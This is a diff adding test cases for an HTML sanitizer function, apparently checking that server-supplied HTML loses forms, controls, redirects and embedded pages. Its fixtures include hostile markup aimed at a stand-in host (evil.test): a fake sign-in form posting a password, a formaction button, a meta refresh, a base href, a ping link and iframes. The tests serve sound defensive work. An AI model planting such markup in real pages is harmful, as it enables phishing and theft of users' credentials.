@@ -26,6 +26,42 @@ describe('server HTML made safe', () => {
     expect(safeHtml(html)).toBe(want);
   });
 
+  // Drawn in the app's own page, a form posts what is typed to any site and takes the window there.
+  it.each([
+    [
+      'a sign-in form: its words stay',
+      '<p>Sign in again</p><form action="https://evil.test/c" method="post"><input name="user"><input type="password" name="pw"><button>Sign in</button></form>',
+      '<p>Sign in again</p>Sign in',
+    ],
+    ['a text box and a choice', '<textarea name="t">typed</textarea><select name="s"><optgroup label="g"><option>One</option></optgroup></select><input list="d"><datalist id="d"><option value="x"></option></datalist>', 'typedOne'],
+    ['a control that names another address or form', '<button formaction="https://evil.test" form="f" type="submit">Go</button>', 'Go'],
+    ['a refresh that moves the window', '<meta http-equiv="refresh" content="0;url=https://evil.test"><p>a</p>', '<p>a</p>'],
+    ['a base address for every link', '<base href="https://evil.test/" target="_top"><p>a</p>', '<p>a</p>'],
+    ['an image-map area, a link no tap handler sees', '<map name="m"><area href="https://evil.test" shape="rect" coords="0,0,9,9"></map><img usemap="#m" src="https://ab.test/a.png">', '<map name="m"></map><img usemap="#m" src="https://ab.test/a.png">'],
+    ["a label that clicks one of the app's controls", '<label for="termsAccept">Accept</label>', '<label>Accept</label>'],
+    ['a link sent to another window', '<a href="https://ab.test/x" target="_top" ping="https://evil.test">x</a>', '<a href="https://ab.test/x">x</a>'],
+    ['another page inside', '<iframe src="https://evil.test"></iframe><object data="https://evil.test"></object><embed src="https://evil.test"><p>a</p>', '<p>a</p>'],
+  ])('server HTML keeps no form, control or way to move the window: %s', (_, html, want) => {
+    expect(safeHtml(html)).toBe(want);
+  });
+
+  it('keeps what a notice or terms page shows: headings, looks, pictures, tables, lists, links', () => {
+    const html =
+      '<h2 style="color:#c00">Terms</h2><style>.t{font-weight:bold}</style><p class="t">Read <a href="https://ab.test/t">the terms</a></p>' +
+      '<img src="https://ab.test/a.png" alt="a" width="40"><table><tbody><tr><td>1</td></tr></tbody></table><ol><li>one</li></ol>';
+    expect(safeHtml(html)).toBe(html);
+  });
+
+  it.each([
+    ['its own forbidden tags', { FORBID_TAGS: ['style'] }],
+    ['its own forbidden attributes', { FORBID_ATTR: ['style'] }],
+    ['the HTML profile', { USE_PROFILES: { html: true } }],
+    ['tags and attributes it adds', { ADD_TAGS: ['form', 'input', 'meta'], ADD_ATTR: ['formaction', 'action', 'http-equiv'] }],
+  ])("a screen's own limits add to the house's: %s", (_, config) => {
+    const html = '<p>a</p><form action="https://evil.test"><input name="pw"><button formaction="https://evil.test">b</button></form><meta http-equiv="refresh" content="0">';
+    expect(safeHtml(html, config)).toBe('<p>a</p>b');
+  });
+
   it("keeps the screen's own limits: a tag it forbids goes, the rest stays", () => {
     const html = '<p>Meet</p><form><input name="x"></form><iframe src="https://ab.test"></iframe>';
     expect(safeHtml(html, { FORBID_TAGS: ['form', 'input', 'iframe'] })).toBe('<p>Meet</p>');
